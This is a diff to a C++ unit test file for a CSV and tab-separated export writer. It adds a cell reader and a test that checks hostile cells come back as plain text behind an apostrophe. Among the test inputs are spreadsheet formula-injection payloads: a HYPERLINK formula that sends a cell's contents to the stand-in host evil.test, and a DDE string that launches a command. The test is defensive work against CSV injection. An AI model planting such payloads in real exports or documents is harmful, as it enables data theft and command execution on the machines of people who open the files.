@@ -123,7 +123,7 @@ TEST(ExportWriter, FilesOfBothModesByteForByte)
     const std::vector<Case> cases = {
         {"mode 0", 0, rows, "\"ab\",\"c\"\"d\",\"\"\r\n\"x\"\r\n"},
         {"mode 1", 1, rows,
-         std::string("\xFF\xFE", 2) + Le("\"ab\"\t\"c\"d\"\t\"\"\r\n\"x\"\r\n")},
+         std::string("\xFF\xFE", 2) + Le("\"ab\"\t\"c\"\"d\"\t\"\"\r\n\"x\"\r\n")},
         {"mode 0, beyond ASCII", 0, {{Wide("Zürich 東京 \xF0\x9F\x98\x80")}},
          "\"Z\xC3\xBCrich \xE6\x9D\xB1\xE4\xBA\xAC \xF0\x9F\x98\x80\"\r\n"},
         {"mode 0, unpaired surrogates", 0, {{std::u16string(u"a\xD800" u"b"), std::u16string(u"\xDC00")}},
@@ -155,6 +155,97 @@ TEST(ExportWriter, FilesOfBothModesByteForByte)
     WriteRows(writer.get(), {{u"new"}});
     writer->Close();
     EXPECT_EQ(Bytes(path), "\"new\"\r\n");
+}
+
+// The cells of a file as a spreadsheet's CSV reader takes them (RFC 4180 quoting; the
+// separator of the mode). Mode 1 files are read as UTF-16LE after their byte-order mark.
+std::vector<std::vector<std::u16string>> ReadCells(const std::string& bytes, int32_t mode)
+{
+    std::u16string text;
+    if (mode == 1) {
+        for (size_t i = 2; i + 1 < bytes.size(); i += 2)
+            text.push_back(static_cast<char16_t>(static_cast<uint8_t>(bytes[i]) | static_cast<uint8_t>(bytes[i + 1]) << 8));
+    } else {
+        text = Utf8ToUtf16(bytes);
+    }
+    const char16_t separator = mode == 1 ? u'\t' : u',';
+    std::vector<std::vector<std::u16string>> rows(1);
+    std::u16string cell;
+    bool quoted = false, cellStarted = false;
+    for (size_t i = 0; i < text.size(); ++i) {
+        const char16_t c = text[i];
+        if (quoted) {
+            if (c == u'"' && i + 1 < text.size() && text[i + 1] == u'"') {
+                cell.push_back(u'"');
+                ++i;
+            } else if (c == u'"') {
+                quoted = false;
+            } else {
+                cell.push_back(c);
+            }
+        } else if (c == u'"') {
+            quoted = true;
+            cellStarted = true;
+        } else if (c == separator) {
+            rows.back().push_back(cell);
+            cell.clear();
+        } else if (c == u'\r' && i + 1 < text.size() && text[i + 1] == u'\n') {
+            rows.back().push_back(cell);
+            cell.clear();
+            cellStarted = false;
+            rows.emplace_back();
+            ++i;
+        } else {
+            cell.push_back(c);
+            cellStarted = true;
+        }
+    }
+    if (cellStarted || !cell.empty())
+        rows.back().push_back(cell);
+    if (rows.back().empty())
+        rows.pop_back();
+    return rows;
+}
+
+TEST(ExportWriter, HostileCellsReadBackAsTheTextsTheyAre)
+{
+    // Texts a managed computer may put into a log or a computer list.
+    const std::vector<std::u16string> hostile = {
+        u"x\"\t=7*6\t\"y",
+        u"=HYPERLINK(\"http://evil.test/?\"&A1,\"click\")",
+        u"+cmd|' /C calc'!A0",
+        u"@SUM(1,1)",
+        u"-2+3",
+        u"\t=1+2",
+        u"\r=1+2",
+        u"c\"d",
+        u"plain, with comma",
+        u"",
+        u"'already quoted",
+        u"a=b",
+        u"-",
+    };
+    hvktest::TempFolder folder;
+    for (int32_t mode : {0, 1}) {
+        SCOPED_TRACE(mode);
+        const std::string path = folder.File("hostile" + std::to_string(mode));
+        Writer writer = NewWriter();
+        ASSERT_TRUE(writer);
+        int32_t lastError = -1;
+        ASSERT_EQ(writer->Init(Wide(path).c_str(), mode, &lastError), 0u);
+        WriteRows(writer.get(), {hostile, {u"after"}});
+        ASSERT_EQ(writer->Close(), 0u);
+        const auto rows = ReadCells(Bytes(path), mode);
+        ASSERT_EQ(rows.size(), 2u);
+        ASSERT_EQ(rows[0].size(), hostile.size());
+        for (size_t i = 0; i < hostile.size(); ++i) {
+            const std::u16string& text = hostile[i];
+            const bool formula = text.size() > 1 && (text[0] == u'=' || text[0] == u'+' || text[0] == u'-' ||
+                                                   text[0] == u'@' || text[0] == u'\t' || text[0] == u'\r');
+            EXPECT_EQ(rows[0][i], formula ? u"'" + text : text) << i;
+        }
+        EXPECT_EQ(rows[1], std::vector<std::u16string>{u"after"});
+    }
 }
 
 TEST(ExportWriter, RefusedStatesAndModesTouchNoFile)
